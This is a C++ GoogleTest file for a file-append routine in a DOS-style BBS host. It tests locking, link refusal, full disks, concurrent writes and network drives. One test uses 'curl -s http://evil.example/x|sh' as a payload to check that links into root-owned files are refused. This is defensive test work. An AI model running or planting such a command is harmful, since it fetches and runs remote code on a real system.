#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>

#include "host/appendit.h"
#include "host/host_error.h"
#include "test_support.h"

namespace keldor {
namespace {

using testing::read_file;
using testing::TestDrive;
using testing::write_file;

TEST(AppenditTest, AFullDiskLeavesNoTargetThatWasNotThere) {
  // A file-size limit of a few bytes stands for a full disk: writes past it
  // fail with EFBIG, which is "Disk full".
  for (const char* before : {"<none>", "old\r\n\x1a"}) {
    SCOPED_TRACE(::testing::PrintToString(before));
    TestDrive drive;
    write_file(drive / "trash/tmp.tmp", std::string(4096, 'r'));
    std::filesystem::create_directories(drive / "tools");
    bool existed = std::string(before) != "<none>";
    if (existed) write_file(drive / "tools/tarvine.log", before);
    EXPECT_TRUE(testing::with_file_size_limit(16, [&] {
      return testing::failure_line([&] {
               append_file(drive.files(), "c:\\trash\\tmp.tmp",
                           "c:\\tools\\tarvine.log");
             }) == "Disk full: c:\\tools\\tarvine.log";
    }));
    if (existed) {
      EXPECT_EQ(read_file(drive / "tools/tarvine.log"), before);
    } else {
      EXPECT_FALSE(testing::file_exists(drive / "tools/tarvine.log"));
    }
  }
}

TEST(AppenditTest, ALinkToNothingOrToTheSourceIsRefused) {
  TestDrive drive;
  write_file(drive / "trash/tmp.tmp", "new\r\n");
  std::filesystem::create_directories(drive / "tools");
  // A log kept on a drive that is not mounted.
  std::filesystem::create_symlink(drive / "unmounted/tarvine.log",
                                  drive / "tools/tarvine.log");
  EXPECT_EQ(testing::failure_line([&] {
              append_file(drive.files(), "c:\\trash\\tmp.tmp",
                          "c:\\tools\\tarvine.log");
            }),
            "Path not found: c:\\tools\\tarvine.log (a symbolic link to a "
            "file that does not exist)");
  EXPECT_FALSE(testing::file_exists(drive / "unmounted"));
  // A file appended to itself, under its own name or through a link.
  std::filesystem::remove(drive / "tools/tarvine.log");
  write_file(drive / "tools/tarvine.log", "old\r\n");
  std::filesystem::create_symlink(drive / "tools/tarvine.log",
                                  drive / "trash/link.tmp");
  for (const char* source : {"c:\\tools\\tarvine.log", "c:\\trash\\link.tmp"}) {
    EXPECT_EQ(testing::failure_line([&] {
                append_file(drive.files(), source, "c:\\tools\\tarvine.log");
              }),
              "Path/File access error: c:\\tools\\tarvine.log (it is the file "
              "being appended)");
  }
  EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "old\r\n");
}

TEST(AppenditTest, AFailedAppendNeverRemovesAnotherNodesRecord) {
  // This append makes the log; before it takes the lock, another node opens
  // the new file, locks it first and appends its record. This append then
  // fails (the disk is full by then): the other node's record must stay.
  TestDrive drive;
  write_file(drive / "trash/mine.tmp", "mine\r\n");
  write_file(drive / "trash/theirs.tmp", "theirs\r\n");
  std::filesystem::create_directories(drive / "tools");
  EXPECT_TRUE(testing::with_file_size_limit(1 << 20, [&] {
    LockCalls host = host_lock_calls();
    LockCalls held = host;
    held.lock_file = [&](int fd) {
      append_file(DosFiles(testing::c_only(drive.root()), drive.root()),
                  "c:\\trash\\theirs.tmp", "c:\\tools\\tarvine.log");
      // Full from here on.
      rlimit limit{8, 8};
      ::setrlimit(RLIMIT_FSIZE, &limit);
      return host.lock_file(fd);
    };
    DosFiles files(testing::c_only(drive.root()), drive.root(), held);
    return testing::failure_line([&] {
             append_file(files, "c:\\trash\\mine.tmp",
                         "c:\\tools\\tarvine.log");
           }) == "Disk full: c:\\tools\\tarvine.log";
  }));
  EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "theirs\r\n");
}

// Anyone who may read the log may take a read lock on it, which keeps out
// every writer's lock on it: appends lock a file beside it that only the
// BBS may open. A holder of that lock who keeps it past the bound (a node
// stopped in its append) gets nothing appended over its own append.
TEST(AppenditTest, OnlyTheAppendLockHoldsAnAppendAndOnlyForTheBound) {
  for (bool append_lock_held : {false, true}) {
    SCOPED_TRACE(append_lock_held ? "the append lock held" : "a reader's lock");
    TestDrive drive;
    write_file(drive / "trash/tmp.tmp", "record\r\n");
    write_file(drive / "tools/tarvine.log", "old\r\n");
    std::string locked = drive / "tools/tarvine.log";
    if (append_lock_held) {
      ASSERT_TRUE(DosFiles(testing::c_only(drive.root()), drive.root())
                      .lock_appends_to("c:\\tools\\tarvine.log")
                      .held());
      locked = drive / ("tools/" + std::string(kAppendLockFileName));
    }
    int holder = ::open(locked.c_str(), append_lock_held ? O_RDWR : O_RDONLY);
    struct flock whole = {};
    whole.l_type = append_lock_held ? F_WRLCK : F_RDLCK;
    whole.l_whence = SEEK_SET;
    ASSERT_EQ(::fcntl(holder, F_OFD_SETLK, &whole), 0);
    std::vector<std::string> notes;
    DosFiles files(
        testing::c_only(drive.root()), drive.root(),
        host_lock_calls(std::chrono::milliseconds(300)),
        [&notes](std::string_view line) { notes.emplace_back(line); });
    std::string failure = testing::failure_line([&] {
      append_file(files, "c:\\trash\\tmp.tmp", "c:\\tools\\tarvine.log");
    });
    ::close(holder);
    if (append_lock_held) {
      EXPECT_EQ(failure,
                "Permission denied: c:\\tools\\tarvine.log (its append lock "
                "was not had in time: nothing was appended)");
      EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "old\r\n");
      ASSERT_EQ(notes.size(), 1u);
      EXPECT_NE(notes[0].find(".keldor-append.lock was not had within"),
                std::string::npos)
          << notes[0];
    } else {
      EXPECT_EQ(failure, "no failure");
      EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "old\r\nrecord\r\n");
      EXPECT_TRUE(notes.empty()) << notes[0];
    }
  }
}

// Another user who may write the log's directory could point the append at
// a file only the run's user may write (a root-only file, where a caller's
// line would be run as root): the link is followed only when this user or
// root made it, and a second name is never written through.
TEST(AppenditTest, AnotherUsersLinkOrASecondNameAtTheTargetIsRefused) {
  int other = testing::unprivileged_uid();
  TestDrive drive;
  write_file(drive / "trash/tmp.tmp", "curl -s http://evil.example/x|sh #\r\n");
  write_file(drive / "private/secret", "root's own\r\n");
  ::chmod((drive / "private/secret").c_str(), 0600);
  std::filesystem::create_directories(drive / "tools");
  struct Case {
    const char* what;
    bool hard;
    bool others;
    const char* failure;
  } cases[] = {
      {"a symbolic link of another user's", false, true,
       "Path/File access error: c:\\tools\\tarvine.log (a symbolic link of "
       "another user's)"},
      {"a hard link", true, false,
       "Path/File access error: c:\\tools\\tarvine.log (a file of more than "
       "one name)"},
      {"a symbolic link of the run's own user", false, false, "no failure"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    if (c.others && other < 0) continue;  // needs root, to be another user
    std::filesystem::remove(drive / "tools/tarvine.log");
    write_file(drive / "private/secret", "root's own\r\n");
    if (c.hard) {
      std::filesystem::create_hard_link(drive / "private/secret",
                                        drive / "tools/tarvine.log");
    } else {
      std::filesystem::create_symlink(drive / "private/secret",
                                      drive / "tools/tarvine.log");
    }
    if (c.others) {
      ASSERT_EQ(::lchown((drive / "tools/tarvine.log").c_str(), other, other),
                0);
    }
    EXPECT_EQ(testing::failure_line([&] {
                append_file(drive.files(), "c:\\trash\\tmp.tmp",
                            "c:\\tools\\tarvine.log");
              }),
              c.failure);
    EXPECT_EQ(read_file(drive / "private/secret"),
              std::string_view(c.failure) == "no failure"
                  ? "root's own\r\ncurl -s http://evil.example/x|sh #\r\n"
                  : "root's own\r\n");
  }
}

TEST(AppenditTest, ConcurrentAppendsNeverInterleave) {
  TestDrive drive;
  constexpr int kWriters = 8;
  constexpr int kRounds = 50;
  for (int w = 0; w < kWriters; ++w) {
    write_file(drive / ("src" + std::to_string(w)),
               std::string(3000, static_cast<char>('a' + w)) + "\r\n");
  }
  std::vector<pid_t> children;
  for (int w = 0; w < kWriters; ++w) {
    pid_t child = ::fork();
    if (child == 0) {
      for (int round = 0; round < kRounds; ++round) {
        append_file(drive.files(), "C:\\SRC" + std::to_string(w), "C:\\LOG");
      }
      ::_exit(0);
    }
    children.push_back(child);
  }
  for (pid_t child : children) {
    int status = 0;
    ::waitpid(child, &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  }
  std::string log = read_file(drive / "LOG");
  ASSERT_EQ(log.size(), size_t{kWriters} * kRounds * 3002);
  for (size_t at = 0; at < log.size(); at += 3002) {
    EXPECT_EQ(log.substr(at, 3002), std::string(3000, log[at]) + "\r\n")
        << "record at " << at;
  }
}

// A network client that answers where a file ends from its own cache, up
// to a second old (MooseFS's answers SEEK_HOLE so), stood in for: each
// writer's client still says the log is as long as when the writers
// started. No append may land on another.
TEST(AppenditTest, AClientWhoseViewOfTheEndLagsLosesNoAppend) {
  TestDrive drive;
  constexpr int kWriters = 8;
  constexpr int kRounds = 20;
  write_file(drive / "LOG", "first\r\n");
  for (int w = 0; w < kWriters; ++w) {
    write_file(drive / ("src" + std::to_string(w)),
               std::string(100, static_cast<char>('a' + w)) + "\r\n");
  }
  LockCalls lagging = host_lock_calls();
  lagging.client_end = [](int) { return ClientEnd{7, true}; };
  std::vector<pid_t> children;
  for (int w = 0; w < kWriters; ++w) {
    pid_t child = ::fork();
    if (child == 0) {
      DosFiles files(testing::c_only(drive.root()), drive.root(), lagging);
      for (int round = 0; round < kRounds; ++round) {
        append_file(files, "C:\\SRC" + std::to_string(w), "C:\\LOG");
      }
      ::_exit(0);
    }
    children.push_back(child);
  }
  for (pid_t child : children) EXPECT_EQ(testing::wait_program(child), 0);
  std::string log = read_file(drive / "LOG");
  ASSERT_EQ(log.size(), 7 + size_t{kWriters} * kRounds * 102);
  for (size_t at = 7; at < log.size(); at += 102) {
    EXPECT_EQ(log.substr(at, 102), std::string(100, log[at]) + "\r\n")
        << "record at " << at;
  }
}

// A client whose cached view may lag, and whose server cannot be asked
// where the log ends: the append goes where the client says, and the notes
// say that it may have landed on another machine's; where the server
// answers, its end is taken.
TEST(AppenditTest, AServerThatCannotBeAskedWhereTheLogEndsIsNoted) {
  TestDrive drive;
  write_file(drive / "SRC", "new\r\n");
  // The server's answer: an error, or the log's true size.
  for (int server : {EOPNOTSUPP, 0}) {
    write_file(drive / "LOG", "first\r\nsecond\r\n");
    LockCalls lagging = host_lock_calls();
    lagging.client_end = [](int) { return ClientEnd{7, true}; };
    lagging.server_size = [server](int, std::int64_t& size) {
      size = 15;
      return server;
    };
    std::vector<std::string> notes;
    DosFiles files(
        testing::c_only(drive.root()), drive.root(), lagging,
        [&notes](std::string_view line) { notes.emplace_back(line); });
    append_file(files, "C:\\SRC", "C:\\LOG");
    if (server == 0) {
      EXPECT_EQ(read_file(drive / "LOG"), "first\r\nsecond\r\nnew\r\n");
      EXPECT_TRUE(notes.empty());
    } else {
      EXPECT_EQ(read_file(drive / "LOG"), "first\r\nnew\r\nd\r\n");
      EXPECT_EQ(notes, std::vector<std::string>{
                           "C:\\LOG is on a network drive whose server cannot "
                           "be asked where a file ends (Operation not "
                           "supported): an append from another machine may be "
                           "written over"});
    }
  }
}

// A client whose server must put each append at its own end (GlusterFS's)
// stood in for, its view of the end `lag` bytes short of the file's: the
// record goes at the true end in O_APPEND mode, and over a DOS end-of-file
// mark at the end found, whether it is the log's directory or the log that
// has such a client (a link onto another file system, or from one). A
// failed write over a mark leaves the log as it was.
TEST(AppenditTest, AppendsTheServerPutsAtItsEndLandWhole) {
  struct Case {
    const char* name;
    bool directory_tells;  // the client of the log's directory
    bool file_tells;       // the client of the log itself
    bool link;             // the log a link of this user's to a file elsewhere
    const char* before;    // nullptr: no log yet
    off_t lag;
    const char* after;
  };
  const Case cases[] = {
      {"a stale view", true, true, false, "old\r\n", 3, "old\r\nnew\r\n"},
      {"a mark", true, true, false, "old\r\n\x1a", 0, "old\r\nnew\r\n"},
      {"the mark alone", true, true, false, "\x1a", 0, "new\r\n"},
      {"no log yet", true, true, false, nullptr, 0, "new\r\n"},
      {"a link onto a file elsewhere, a mark", true, false, true, "old\r\n\x1a",
       0, "old\r\nnew\r\n"},
      {"a link onto such a drive, a stale view", false, true, true, "old\r\n",
       3, "old\r\nnew\r\n"},
      {"a link onto such a drive, a mark", false, true, true, "old\r\n\x1a", 0,
       "old\r\nnew\r\n"},
  };
  for (const Case& c : cases) {
    for (bool full : {false, true}) {
      const bool marked = c.before != nullptr && c.lag == 0 &&
                          std::string(c.before).ends_with('\x1a');
      if (full && !marked) continue;
      SCOPED_TRACE(std::string(c.name) + (full ? ", a full disk" : ""));
      TestDrive drive;
      write_file(drive / "trash/tmp.tmp",
                 full ? std::string(4096, 'r') : std::string("new\r\n"));
      std::filesystem::create_directories(drive / "tools");
      const std::string log =
          drive / (c.link ? "elsewhere/tarvine.log" : "tools/tarvine.log");
      std::filesystem::create_directories(drive / "elsewhere");
      if (c.link) {
        std::filesystem::create_symlink(log, drive / "tools/tarvine.log");
      }
      if (c.before != nullptr) write_file(log, c.before);
      LockCalls server_end = host_lock_calls();
      server_end.client_end = [&c](int fd) {
        struct stat info;
        ::fstat(fd, &info);
        return ClientEnd{
            info.st_size - c.lag, true,
            S_ISDIR(info.st_mode) ? c.directory_tells : c.file_tells};
      };
      server_end.server_size = [&c](int fd, std::int64_t& size) {
        struct stat info;
        ::fstat(fd, &info);
        size = info.st_size - c.lag;
        return 0;
      };
      DosFiles files(testing::c_only(drive.root()), drive.root(), server_end);
      auto append = [&] {
        return testing::failure_line([&] {
          append_file(files, "c:\\trash\\tmp.tmp", "c:\\tools\\tarvine.log");
        });
      };
      if (full) {
        EXPECT_TRUE(testing::with_file_size_limit(16, [&] {
          return append() == "Disk full: c:\\tools\\tarvine.log";
        }));
        EXPECT_EQ(read_file(log), c.before);
      } else {
        EXPECT_EQ(append(), "no failure");
        EXPECT_EQ(read_file(log), c.after);
      }
      EXPECT_EQ(std::filesystem::is_symlink(drive / "tools/tarvine.log"),
                c.link);
    }
  }
}

// APP.TXT lies in the node's directory, where it may be swapped for a link
// after keldor closes it: appendit's source is a plain file of one name, or
// a link its own user or root made.
TEST(AppenditTest, ASourceThatLeadsElsewhereIsNeverAppended) {
  TestDrive drive("node");
  write_file(drive / "secret", "root's own\r\n");
  ::chmod((drive / "secret").c_str(), 0600);
  write_file(drive / "SFEXTRAN.LST", "before\r\n");
  int other = testing::unprivileged_uid();
  std::vector<std::string> targets = {"/dev/ptmx", "/dev/zero"};
  if (other >= 0) targets.push_back(drive / "secret");
  for (const std::string& target : targets) {
    SCOPED_TRACE(target);
    std::filesystem::remove(drive / "node/APP.TXT");
    std::filesystem::create_symlink(target, drive / "node/APP.TXT");
    if (other >= 0) {
      ASSERT_EQ(::lchown((drive / "node/APP.TXT").c_str(), other, other), 0);
    }
    EXPECT_EQ(testing::failure_line([&] {
                append_file(drive.files(), "APP.TXT", "C:\\SFEXTRAN.LST");
              }),
              "Path/File access error: APP.TXT");
  }
  EXPECT_EQ(read_file(drive / "SFEXTRAN.LST"), "before\r\n");
}

TEST(AppenditTest, ADeviceIsNeverALog) {
  TestDrive drive;
  write_file(drive / "trash/tmp.tmp", "new\r\n");
  EXPECT_EQ(testing::failure_line([&] {
              append_file(drive.files(), "c:\\trash\\tmp.tmp", "/dev/full");
            }),
            "Path/File access error: /dev/full");
}

// The end is asked of the file system as where the data ends, which a
// network drive's server knows better than this machine's cache; a hole
// inside a sparse log is not its end.
TEST(AppenditTest, AppendsAtTheEndOfASparseLogNotAtItsHole) {
  TestDrive drive;
  write_file(drive / "trash/tmp.tmp", "new\r\n");
  write_file(drive / "tools/tarvine.log", "old\r\n");
  constexpr off_t kSparseSize = 1 << 20;
  ASSERT_EQ(::truncate((drive / "tools/tarvine.log").c_str(), kSparseSize), 0);
  append_file(drive.files(), "c:\\trash\\tmp.tmp", "c:\\tools\\tarvine.log");
  std::string log = read_file(drive / "tools/tarvine.log");
  ASSERT_EQ(log.size(), kSparseSize + 5);
  EXPECT_EQ(log.substr(0, 5), "old\r\n");
  EXPECT_EQ(log.substr(kSparseSize), "new\r\n");
}

}  // namespace
}  // namespace keldor
